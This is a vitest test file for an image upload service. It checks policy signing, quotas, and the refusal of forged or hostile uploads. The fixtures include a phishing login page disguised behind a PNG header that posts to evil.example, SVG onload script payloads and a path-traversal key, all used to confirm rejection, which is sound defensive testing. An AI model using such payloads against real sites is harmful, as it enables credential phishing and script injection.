import fs from 'node:fs'
import path from 'node:path'
import { describe, expect, it } from 'vitest'
import { checkConfig, loadConfig } from '../src/config'
import { admitObject, UPLOAD_QUOTA } from '../src/repositories/uploads'
import { MAX_UPLOAD_BYTES, signPolicy } from '../src/security/uploadPolicy'
import { build, postForm, sessionFor, tempDir } from './helper'

const SECRET = 'test-upload-secret-0123456789'
const JPEG = Buffer.concat([Buffer.from([0xff, 0xd8, 0xff, 0xe0]), Buffer.alloc(60, 7)])
// a 1 x 1 picture
const PNG = Buffer.from('iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mNkYPhfDwAChwGA60e6kgAAAABJRU5ErkJggg==', 'base64')
const PNG_SIGNATURE = PNG.subarray(0, 8)
// a login page that starts as a PNG does
const FORGED_PAGE = Buffer.concat([PNG_SIGNATURE, Buffer.from('<html><form action="https://evil.example/">密码 <input name="p"></form><meta http-equiv="refresh" content="0;url=https://evil.example/"></html>')])

interface Policy {
  host: string
  dir: string
  policy: string
  accessid: string
  signature: string
}

/**
 * Checks the policy answer at once, so a failed login or signing stops here and not later as a
 * puzzling upload error. The data directory is returned for tests that inspect the disk.
 */
async function setup() {
  const dataDir = tempDir()
  const app = await build({ dataDir, config: { uploadSecret: SECRET } })
  const token = await sessionFor(app)
  const body = await postForm<{ success: boolean; entity: Policy }>(app, token, '/mainPath/web/upload/policy', { ossFile: 'image' })
  expect(body.success).toBe(true)
  return { app, dataDir, policy: body.entity }
}

/** The form an app posts: fields first, the file last. */
async function post(app: Awaited<ReturnType<typeof build>>, fields: Record<string, string>, file: Buffer, type = 'image/jpeg') {
  const form = new FormData()
  for (const [k, v] of Object.entries(fields)) form.append(k, v)
  form.append('file', new Blob([new Uint8Array(file)], { type }), 'pic.jpg')
  // This request is never sent. It only serialises the form, and its content-type header carries
  // the boundary that separates the parts, so header and body must come from the same object.
  const req = new Request('http://store/', { method: 'POST', body: form })
  return app.inject({ method: 'POST', url: '/', headers: { 'content-type': req.headers.get('content-type')! }, payload: Buffer.from(await req.arrayBuffer()) })
}

/**
 * Overrides are spread last and win over the defaults. Passing the result of signPolicy therefore
 * swaps in its own policy and signature while the remaining fields stay valid.
 */
const fieldsOf = (p: Policy, key: string, over: Partial<Record<string, string>> = {}) => ({
  key,
  policy: p.policy,
  OSSAccessKeyId: p.accessid,
  success_action_status: '200',
  signature: p.signature,
  'Content-Disposition': 'attachment;',
  ...over,
})

/**
 * The recursive listing also names folders, so only regular files are kept. readdirSync throws
 * when the objects folder is missing, so it must exist even if nothing was stored.
 */
const storedFiles = (dataDir: string): string[] => (fs.readdirSync(path.join(dataDir, 'objects'), { recursive: true }) as string[]).filter((f) => fs.statSync(path.join(dataDir, 'objects', f)).isFile())

describe('picture upload policy', () => {
  it('should sign a policy for the learner\'s own folder on the resource host when asked', async () => {
    const { policy } = await setup()
    expect(policy.host).toMatch(/^http:\/\//)
    expect(policy.dir).toMatch(/^res\/objects\/u\d+$/)
    const doc = JSON.parse(Buffer.from(policy.policy, 'base64').toString('utf8'))
    expect(doc.conditions).toEqual([
      ['content-length-range', 0, MAX_UPLOAD_BYTES],
      ['starts-with', '$key', `${policy.dir}/`],
    ])
    expect(Date.parse(doc.expiration)).toBeGreaterThan(Date.now())
  })

  it.each([
    ['no session', '', { ossFile: 'image' }, '请先登录'],
    ['another kind of file', 'token', { ossFile: 'video' }, '参数 ossFile 不正确'],
  ])('should refuse when %s', async (_case, withToken, data, message) => {
    const app = await build()
    // The second column only switches the session on or off; its text is not used as a token.
    const token = withToken ? await sessionFor(app) : undefined
    expect(await postForm(app, token, '/mainPath/web/upload/policy', data)).toMatchObject({ success: false, message })
  })

  it('should refuse to start in production mode without a secret of its own', () => {
    const live = { VELMORA_MODE: 'production', CREDENTIAL_KEY: 'TestKey-16-chars' }
    expect(() => checkConfig(loadConfig(live))).toThrow('UPLOAD_SECRET')
    expect(loadConfig({ ...live, UPLOAD_SECRET: SECRET }).uploadSecret).toBe(SECRET)
    expect(() => checkConfig(loadConfig({ ...live, UPLOAD_SECRET: SECRET }))).not.toThrow()
  })
})

describe('object store', () => {
  it.each([
    ['a JPEG', JPEG, 'image/jpeg'],
    ['a PNG', PNG, 'image/png'],
  ])('should store %s posted under a valid policy and serve it back', async (_case, file, type) => {
    const { app, policy } = await setup()
    const key = `${policy.dir}/user_img/ABCDEFGHJKMNPQRSTWXY.jpg`
    const res = await post(app, fieldsOf(policy, key), file, type)
    expect(res.statusCode).toBe(200)
    const back = await app.inject({ url: `/${key}` })
    expect(back.statusCode).toBe(200)
    expect(back.rawPayload.equals(file)).toBe(true)
    // the type the file decodes to, whatever its name says (the app names every picture .jpg)
    expect(back.headers['content-type']).toBe(type)
    expect(back.headers['x-content-type-options']).toBe('nosniff')
  })

  it('should serve a file in the store that is no picture as not found, never as a page', async () => {
    const { app, dataDir, policy } = await setup()
    const dir = path.join(dataDir, 'objects', policy.dir.slice('res/objects/'.length))
    fs.mkdirSync(dir, { recursive: true })
    fs.writeFileSync(path.join(dir, 'page.html'), FORGED_PAGE)
    fs.writeFileSync(path.join(dir, 'page.jpg'), FORGED_PAGE)
    for (const name of ['page.html', 'page.jpg', 'missing.jpg']) {
      const res = await app.inject({ url: `/${policy.dir}/${name}` })
      expect(res.statusCode, name).toBe(404)
      expect(res.headers['content-type']).not.toMatch(/html|svg/)
    }
  })

  it('should keep one object per policy, also when its posts arrive together', async () => {
    const { app, dataDir, policy } = await setup()
    const answers = await Promise.all(Array.from({ length: 20 }, (_, i) => post(app, fieldsOf(policy, `${policy.dir}/user_img/PARALLEL${String(i).padStart(12, 'A')}.jpg`), JPEG)))
    expect(answers.filter((r) => r.statusCode === 200)).toHaveLength(1)
    expect(answers.filter((r) => r.body.includes('<Message>上传凭证已使用，请重新获取</Message>'))).toHaveLength(19)
    expect(storedFiles(dataDir)).toHaveLength(1)
  })

  it('should hand out no more policies and keep no more objects than a learner\'s day allows', async () => {
    const { app, dataDir } = await setup()
    const token = await sessionFor(app)
    const policies: Policy[] = []
    for (let i = 1; i < UPLOAD_QUOTA.policies; i++) {
      const body = await postForm<{ success: boolean; entity: Policy }>(app, token, '/mainPath/web/upload/policy', { ossFile: 'image' })
      expect(body.success).toBe(true)
      policies.push(body.entity)
    }
    expect(await postForm(app, token, '/mainPath/web/upload/policy', { ossFile: 'image' })).toMatchObject({ success: false, message: '今日上传图片次数已达上限，请明天再试' })
    // the first policy of setup() and the rest: objects up to the day's count
    let stored = 0
    let refused = ''
    for (const p of policies) {
      const res = await post(app, fieldsOf(p, `${p.dir}/user_img/Q${String(stored).padStart(19, 'A')}.jpg`), JPEG)
      if (res.statusCode !== 200) {
        refused = res.body
        break
      }
      stored++
    }
    expect(stored).toBe(UPLOAD_QUOTA.objects)
    expect(refused).toContain('<Message>今日上传图片已达上限，请明天再试</Message>')
    expect(storedFiles(dataDir)).toHaveLength(UPLOAD_QUOTA.objects)
  }, 30_000)

  it('should count a learner\'s bytes of the last day against the quota', async () => {
    const app = await build()
    const big = UPLOAD_QUOTA.bytes / 4
    const admit = (i: number, bytes: number, userId = 1, now = Date.now()) => admitObject(app.db, { key: `res/objects/u${userId}/k${i}.jpg`, userId, policy: `p${i}`, bytes, mime: 'image/jpeg' }, now)
    for (let i = 0; i < 4; i++) expect(admit(i, big)).toBe('ok')
    expect(admit(4, 1)).toBe('quota')
    // another learner, and the same learner a day later
    expect(admit(5, big, 2)).toBe('ok')
    expect(admit(6, big, 1, Date.now() + 24 * 60 * 60 * 1000 + 1000)).toBe('ok')
  })

  it.each([
    ['a forged signature', () => ({ signature: Buffer.from('forged').toString('base64') }), JPEG, 'image/jpeg', 403, '上传签名不正确'],
    ['a policy signed with another secret', (p: Policy) => signPolicy('another-secret-0123456789', { dir: p.dir, maxBytes: 10, expiresAt: new Date(Date.now() + 60_000) }), JPEG, 'image/jpeg', 403, '上传签名不正确'],
    ['an expired policy', (p: Policy) => signPolicy(SECRET, { dir: p.dir, maxBytes: MAX_UPLOAD_BYTES, expiresAt: new Date(Date.now() - 1000) }), JPEG, 'image/jpeg', 403, '上传策略已过期'],
    ['a key outside the folder', () => ({ key: 'res/objects/u999/user_img/x.jpg' }), JPEG, 'image/jpeg', 403, '文件路径不在允许的目录内'],
    ['a key climbing out of the folder', (p: Policy) => ({ key: `${p.dir}/../u999/x.jpg` }), JPEG, 'image/jpeg', 403, '文件路径不在允许的目录内'],
    ['an unknown key id', () => ({ OSSAccessKeyId: 'someone' }), JPEG, 'image/jpeg', 403, '上传凭证无效'],
    ['a file over the policy\'s size', (p: Policy) => signPolicy(SECRET, { dir: p.dir, maxBytes: 10, expiresAt: new Date(Date.now() + 60_000) }), JPEG, 'image/jpeg', 400, '图片过大'],
    ['a file over the store\'s size', () => ({}), Buffer.concat([JPEG, Buffer.alloc(MAX_UPLOAD_BYTES)]), 'image/jpeg', 400, '图片过大'],
    ['a text posing as a JPEG', () => ({}), Buffer.from('<svg onload=alert(1)>'), 'image/jpeg', 400, '只能上传 JPG 或 PNG 图片'],
    ['a picture of another type', () => ({}), JPEG, 'image/gif', 400, '只能上传 JPG 或 PNG 图片'],
    ['a page that starts as a PNG', () => ({}), FORGED_PAGE, 'image/png', 400, '只能上传 JPG 或 PNG 图片'],
    ['an SVG picture', () => ({}), Buffer.from('<svg xmlns="http://www.w3.org/2000/svg" onload="alert(1)"></svg>'), 'image/png', 400, '只能上传 JPG 或 PNG 图片'],
    ['a PNG under a page\'s name', (p: Policy) => ({ key: `${p.dir}/user_img/login.html` }), PNG, 'image/png', 400, '只能上传 JPG 或 PNG 图片'],
    ['a PNG under an SVG name', (p: Policy) => ({ key: `${p.dir}/user_img/a.svg` }), PNG, 'image/png', 400, '只能上传 JPG 或 PNG 图片'],
    ['a key over the name length', (p: Policy) => ({ key: `${p.dir}/user_img/${'A'.repeat(300)}.jpg` }), JPEG, 'image/jpeg', 400, '文件路径过长'],
    ['a long key of short names', (p: Policy) => ({ key: `${p.dir}/${'abcdefghi/'.repeat(6)}${'A'.repeat(100)}.jpg` }), JPEG, 'image/jpeg', 400, '文件路径过长'],
    ['a key 1,000 folders deep', (p: Policy) => ({ key: `${p.dir}/${'a/'.repeat(1000)}x.jpg` }), JPEG, 'image/jpeg', 400, '文件路径过长'],
    ['a key ten folders deep', (p: Policy) => ({ key: `${p.dir}/${'a/'.repeat(10)}x.jpg` }), JPEG, 'image/jpeg', 400, '文件路径层级过深'],
  ])('should refuse %s and store nothing', async (_case, change, file, type, status, message) => {
    const { app, dataDir, policy } = await setup()
    const fields = fieldsOf(policy, `${policy.dir}/user_img/ABCDEFGHJKMNPQRSTWXY.jpg`, change(policy))
    const res = await post(app, fields, file, type)
    expect(res.statusCode).toBe(status)
    expect(res.body).toContain(`<Message>${message}</Message>`)
    expect(storedFiles(dataDir)).toEqual([])
  })

  it('should refuse a post that is no form, or a form without the file', async () => {
    const { app, policy } = await setup()
    const plain = await app.inject({ method: 'POST', url: '/', headers: { 'content-type': 'application/json' }, payload: '{}' })
    expect(plain.statusCode).toBe(400)
    const form = new FormData()
    // The signed fields are valid here, so the absent file is the only reason left for refusal.
    for (const [k, v] of Object.entries(fieldsOf(policy, `${policy.dir}/user_img/a.jpg`))) form.append(k, v)
    const req = new Request('http://store/', { method: 'POST', body: form })
    const res = await app.inject({ method: 'POST', url: '/', headers: { 'content-type': req.headers.get('content-type')! }, payload: Buffer.from(await req.arrayBuffer()) })
    expect(res.statusCode).toBe(400)
    expect(res.body).toContain('上传表单缺少文件')
  })
})
